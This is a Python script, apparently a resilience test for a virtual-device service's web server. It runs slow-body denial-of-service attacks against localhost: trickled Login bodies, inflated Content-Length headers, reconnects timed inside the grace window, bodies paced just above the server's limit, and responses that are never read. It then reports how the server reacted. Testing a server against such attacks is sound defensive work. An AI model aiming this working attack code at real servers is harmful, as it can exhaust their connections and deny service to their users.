# A hostile client of the virtual-device service's web server: many
# connections from a few loopback addresses that hold their places while
# moving as little as they can. A connection the server ends (or resets) is
# opened again at once, as an attacker would.
#   login:   64 Logins whose 64 KiB bodies come one byte a second
#            (from 2 addresses, 127.0.2.x, unless told).
#   discard: 256 GET /VirtualDevice/List announcing 4,000,000 bytes, which no
#            operation takes, sent one byte a second (8 addresses, 127.0.3.x).
#   grace:   64 Logins announcing 64 KiB bodies and sending none, each
#            connection opened again every 1.8 s, inside the 2 s a body has
#            before it must keep pace (8 addresses, 127.0.4.x).
#   edge:    64 Logins whose 64 KiB bodies come at 16.5 KiB a second, just
#            over the pace a body must keep, one after another
#            (8 addresses, 127.0.5.x).
#   readers: 256 GET /large.bin (a large file in the server's working folder)
#            whose answers are never read (8 addresses, 127.0.6.x).
# Prints "attacking" once every connection has been opened and has sent its
# header, runs for the seconds given, then prints what the server did.
# Usage: slow_body_attack.py PORT login|discard|grace|edge|readers SECONDS [ADDRESSES]
import collections
import select
import socket
import struct
import sys
import time

LOGIN = (b"POST /Device/Login HTTP/1.1\r\nHost: 127.0.0.1\r\n"
         b"Content-Type: application/json\r\nContent-Length: 65536\r\n\r\n")
# kind: address prefix, addresses, connections, header, bytes a second
# (None: none ever), seconds after which a connection is opened again
KINDS = {
    "login": ("127.0.2.", 2, 64, LOGIN, 1, None),
    "discard": ("127.0.3.", 8, 256, b"GET /VirtualDevice/List HTTP/1.1\r\nHost: 127.0.0.1\r\n"
                b"Content-Length: 4000000\r\n\r\n", 1, None),
    "grace": ("127.0.4.", 8, 64, LOGIN, None, 1.8),
    "edge": ("127.0.5.", 8, 64, LOGIN, 16896, None),
    "readers": ("127.0.6.", 8, 256, b"GET /large.bin HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n", None, None),
}
BODY = 65536
TICK = 0.1
TCP_CLOSE = 7


def was_reset(s):
    # The first byte of TCP_INFO is the connection's state.
    return struct.unpack("B", s.getsockopt(socket.IPPROTO_TCP, socket.TCP_INFO, 1))[0] == TCP_CLOSE


def main(port, kind, seconds, addresses):
    prefix, default_addresses, count, head, rate, reopen_after = KINDS[kind]
    addresses = addresses or default_addresses
    reads_answers = kind != "readers"
    sockets = [None] * count
    opened_at = [0.0] * count
    sent = [0] * count
    statuses = collections.Counter()
    opened = 0
    ended = 0

    def connect(i):
        nonlocal opened
        s = socket.socket()
        try:
            s.bind((prefix + str(1 + i % addresses), 0))
            s.settimeout(2)
            s.connect(("127.0.0.1", port))
            s.sendall(head)
            s.setblocking(False)
        except OSError:
            s.close()
            return None
        opened += 1
        opened_at[i] = time.monotonic()
        sent[i] = 0
        return s

    def end(i, by_server=True):
        nonlocal ended
        sockets[i].close()
        sockets[i] = None
        ended += by_server

    sockets = [connect(i) for i in range(count)]
    print("attacking", flush=True)
    stop = time.monotonic() + seconds
    while time.monotonic() < stop:
        now = time.monotonic()
        for i in range(count):
            if sockets[i] is None:
                sockets[i] = connect(i)
            elif reopen_after and now - opened_at[i] >= reopen_after:
                end(i, by_server=False)
                sockets[i] = connect(i)
            elif not reads_answers and was_reset(sockets[i]):
                end(i)
            elif rate is not None:
                # Whole seconds at one byte a second, else the rate's bytes so far.
                due = min(BODY, int((now - opened_at[i]) * rate))
                if due > sent[i]:
                    try:
                        sent[i] += sockets[i].send(b"x" * (due - sent[i]))
                    except BlockingIOError:
                        pass
                    except OSError:
                        end(i)
        if not reads_answers:
            time.sleep(TICK)
            continue
        open_sockets = [s for s in sockets if s is not None]
        for s in select.select(open_sockets, [], [], TICK)[0] if open_sockets else []:
            i = sockets.index(s)
            try:
                data = s.recv(65536)
            except OSError:
                data = b""
            if data.startswith(b"HTTP/1.1 "):
                statuses[data[9:12].decode()] += 1
            if not data:
                end(i)
            elif kind == "edge" and data.startswith(b"HTTP/1.1 "):
                # The next body comes on a new connection.
                end(i, by_server=False)
    print("opened", opened, "ended by the server", ended, "answers",
          " ".join("%s:%d" % item for item in sorted(statuses.items())), flush=True)


main(int(sys.argv[1]), sys.argv[2], float(sys.argv[3]), int(sys.argv[4]) if len(sys.argv) > 4 else 0)
